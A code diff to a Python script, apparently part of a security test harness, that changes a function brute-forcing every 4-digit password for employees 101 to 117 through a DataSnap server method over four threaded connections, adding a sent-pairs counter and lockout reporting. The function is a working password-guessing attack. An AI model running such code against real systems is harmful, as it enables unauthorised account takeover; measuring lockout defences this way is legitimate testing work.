@@ -628,7 +628,7 @@ def row_deletes(row):
 def row_guessing(row, seconds):
     """Every 4-digit password of employees 101 to 117 through dspFuncionarios, on 4
     connections, for `seconds`."""
-    counts = {"answered": 0, "found": 0, "refused": 0, "other": 0}
+    counts = {"sent": 0, "answered": 0, "found": 0, "refused": 0, "other": 0}
     lock = threading.Lock()
     guesses = iter((code, f"{n:04d}") for code in range(101, 118) for n in range(10000))
     end = time.monotonic() + seconds
@@ -638,7 +638,10 @@ def row_guessing(row, seconds):
         n = 0
         while time.monotonic() < end:
             with lock:
-                code, password = next(guesses)
+                code, password = next(guesses, (None, None))
+                counts["sent"] += code is not None
+            if code is None:
+                break  # every pair sent
             n += 1
             c.send(request(n, "TServerMethods1.AS_GetRecords",
                            ["dspFuncionarios", -1, 1, "", [param("SENHA", "string", password),
@@ -662,8 +665,9 @@ def row_guessing(row, seconds):
     row.during()
     for t in running:
         t.join()
-    return (f"{seconds} s on 4 connections: {counts['answered']} guesses answered, "
-            f"{counts['found']} passwords found, {counts['refused']} refused "
+    return (f"{seconds} s on 4 connections: {counts['sent']:,} of the 170,000 pairs sent, "
+            f"{counts['answered']} answered, "
+            f"{counts['found']} passwords found, {counts['refused']:,} refused "
             f"\"Too many failed log-ins\"")
 
 
